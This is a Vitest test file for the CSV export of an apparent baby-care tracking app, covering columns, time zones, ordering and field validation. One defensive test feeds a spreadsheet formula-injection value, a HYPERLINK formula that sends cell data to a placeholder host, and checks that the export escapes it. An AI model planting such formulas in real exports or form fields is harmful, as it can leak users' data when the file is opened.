import { expect, test, vi } from 'vitest'
import { toDbObj } from '~/commons/dispatch'
import { allTrackTypeKeyz } from '~/commons/keyz'
import type { Track, TrackDbObj, TrackTypeKey } from '~/commons/types'
import { Decimal } from '~/util/decimal'
import { ExportDataSink, ExportDataSource, exportUserData } from './exportUserData'
import { exportCsvData } from './index'
import { kindz, parseCsv } from './testing/examples'

class Source extends ExportDataSource {
  constructor(private readonly records: readonly TrackDbObj[]) {
    super()
  }
  override getUserFamilyKeyz = () => ['1']
  override getFamilyChildz = () => [{ key: '2', name: 'Mia', birthDate: '03/05/2025' }]
  override getFamilyUserz = () => [{ key: 'anna', name: 'Anna' }]
  override getFamilyTrackz = () => this.records.map((record, i) => ({ ...record, key: `k${i}` }))
}

async function exported(records: readonly TrackDbObj[]): Promise<string[][]> {
  const sink = new ExportDataSink.String()
  await exportUserData(new Source(records), sink)
  return parseCsv(sink.get())
}

const store = (trackTypeKey: TrackTypeKey, fields: Partial<Track> = kindz[trackTypeKey]): TrackDbObj => {
  const track = {
    trackTypeKey,
    beginDt: new Date('2026-03-01T10:00:00Z'),
    childKey: '2',
    createUserKey: 'anna',
    tz: 'Europe/Zurich',
    ...fields,
  }
  // as it comes back from the store
  return JSON.parse(JSON.stringify(toDbObj(track as Track)))
}

test('every kind of record gives a line of one table', async () => {
  const [header = [], ...rows] = await exported(allTrackTypeKeyz.map((key) => store(key)))
  // all but the appointment, and the profile
  expect(rows).toHaveLength(allTrackTypeKeyz.length)
  for (const row of rows) expect(row.length).toBe(row[0] === 'Profile' ? header.length - 1 : header.length)
  const lines = new Map(
    rows.map((row) => [row[0], Object.fromEntries(row.flatMap((cell, i) => (cell ? [[header[i], cell]] : [])))]),
  )

  expect(lines.get('Diaper')).toEqual({
    Type: 'Diaper',
    'Profile Name': 'Mia',
    'Start Date/time': '2026-03-01 11:00:00',
    'Start Date/time (Epoch)': '1772359200000',
    'Created By Caregiver': 'Anna',
    'Time Zone': 'Europe/Zurich',
    '[Diaper] Type': 'Dirty Wet',
    '[Diaper] Detail': 'Rash',
    _familyKey: 'f1',
    _profileKey: 'c2',
    _activityKey: expect.stringMatching(/^tk/),
  })
  expect(lines.get('Breastfeed')).toMatchObject({
    '[Breastfeed] Left Duration (Seconds)': '300',
    '[Breastfeed] Right Duration (Seconds)': '0',
  })
  expect(lines.get('Combo Feed')).toMatchObject({
    '[Combo Feed] Begin Side': 'LEFT',
    '[Combo Feed] Type': 'Breast Milk Formula',
  })
  expect(lines.get('Solid Feed')?.['[Solid Feed] Food']).toBe('Apple: allergy=true; note=red cheeks\nPear')
  expect(lines.get('Medical')?.['[Medical] Medication']).toBe('Motrin, 2.5 (ML)\nVitamin "D"')
  expect(lines.get('Pump')).toMatchObject({
    '[Pump] Duration (Seconds)': '5400',
    '[Pump] End Date/time': '2026-03-01 12:30:00',
    '[Pump] Left Volume': '60',
  })
  expect(lines.get('Pump')).not.toHaveProperty('_profileKey')
  expect(Object.keys(lines.get('Sleep') ?? {}).filter((name) => name.startsWith('['))).toEqual([])
  expect(lines.get('Postpartum Mood')?.['[Postpartum Mood] Mood']).toBe('HAPPY SAD')
  expect(lines.get('Postpartum Journal')?.Note).toBe('a "good" day\nat last')
  expect(lines.get('Profile')).toMatchObject({
    'Profile Name': 'Mia',
    '[Profile] Birth Date': '2025-03-05',
    '[Profile] Type': 'CHILD',
    _profileKey: 'c2',
  })
  expect(header.slice(-3)).toEqual(['_familyKey', '_profileKey', '_activityKey'])
})

test('the newest record comes first; a time without zone is UTC', async () => {
  const [, newer, older] = await exported([
    store('DIAPER', { beginDt: new Date('2026-03-01T10:00:00Z'), note: 'older' }),
    store('DIAPER', { beginDt: new Date('2026-03-01T11:00:00Z'), note: 'newer', tz: '' }),
  ])
  expect([newer?.[6], older?.[6]]).toEqual(['newer', 'older'])
  expect(newer?.[2]).toBe('2026-03-01 11:00:00')
})

test('a day is written as it is stored, whatever this device makes of it', async () => {
  vi.stubEnv('TZ', 'America/Chicago')
  const days = ['2026-03-01T00:00+01:00', '2026-02-28T23:00+01:00'].map(Date.parse)
  const [, ...rows] = await exported(days.map((beginDt) => ({ ...store('GROW'), beginDt, ord: -beginDt })))
  vi.unstubAllEnvs()
  expect(rows.slice(0, 2).map((row) => row.slice(2, 4))).toEqual([
    ['2026-03-01 00:00:00', String(days[0])],
    ['2026-02-28 23:00:00', String(days[1])],
  ])
})

test('no text becomes a formula, wherever it stands, and a number stays one', async () => {
  const formula = '=HYPERLINK("http://x.test?"&A1)'
  const [, note, phone, food, vitals] = await exported([
    store('DIAPER', { note: formula }),
    store('DIAPER', { note: '+1 555 0100' }),
    store('FEED.SOLID', { foodz: { '@SUM(A1)': {} } }),
    store('MEDICAL.MEDICINE', { temperature: Decimal('-0.5'), temperatureUnitKey: 'C' }),
  ])
  expect(note).toContain(`'${formula}`)
  expect(phone).toContain("'+1 555 0100")
  expect(food).toContain("'@SUM(A1)")
  expect(vitals).toContain('-0.5')
})

test('nothing is written when a field would be lost', async () => {
  const sink = new ExportDataSink.String()
  const source = new Source([])
  source.getFamilyChildz = () => [{ key: '2', name: 'Mia', birthDate: '', zodiac: 'Leo', color: 'red' }]
  await expect(exportUserData(source, sink)).rejects.toThrow('unknown keys [color, zodiac]')
  expect(sink.get()).toBe('')
})

test('years of records fit into one table', { timeout: 60_000 }, async () => {
  const sink = new ExportDataSink()
  let count = 0
  sink.writeLineFn = () => void count++
  await exportUserData(new Source(Array(130_000).fill(store('SLEEP', { tz: '' }))), sink)
  expect(count).toBe(130_002)
})

const of = <T>(value: T) => ({ get: async () => value })
const exportOf = (family: object) => {
  const open = {
    fill: async () => true,
    familyChildzForExport: () => of([{ key: '2', name: 'Mia' }]),
    trackzForExport: () => of([{ ...store('DIAPER'), key: 'k' }]),
    familyUserz: () => of([]),
    ...family,
  }
  return exportCsvData({ email: null, userKey: 'anna', familyKeyz: () => of(['1']), family: () => open })
}

test('the table waits for the rest of the history, and isn’t made without it', async () => {
  const trackz = [{ ...store('DIAPER'), key: 'k1' }]
  const fill = async () => trackz.push({ ...store('DIAPER'), key: 'k2' }) > 0
  expect(parseCsv(await exportOf({ fill, trackzForExport: () => of(trackz) }))).toHaveLength(4)
  await expect(exportOf({ fill: async () => false })).rejects.toMatchObject({ formError: { form: 'historyMissing' } })
})

test('caregivers whom this device has never read, and can’t ask for, leave their names out', async () => {
  const csv = await exportOf({ familyUserz: () => ({ get: () => new Promise<never>(() => undefined) }) })
  expect(parseCsv(csv)[1]?.slice(0, 6)).toEqual(['Diaper', 'Mia', '2026-03-01 11:00:00', '1772359200000', '', ''])
})
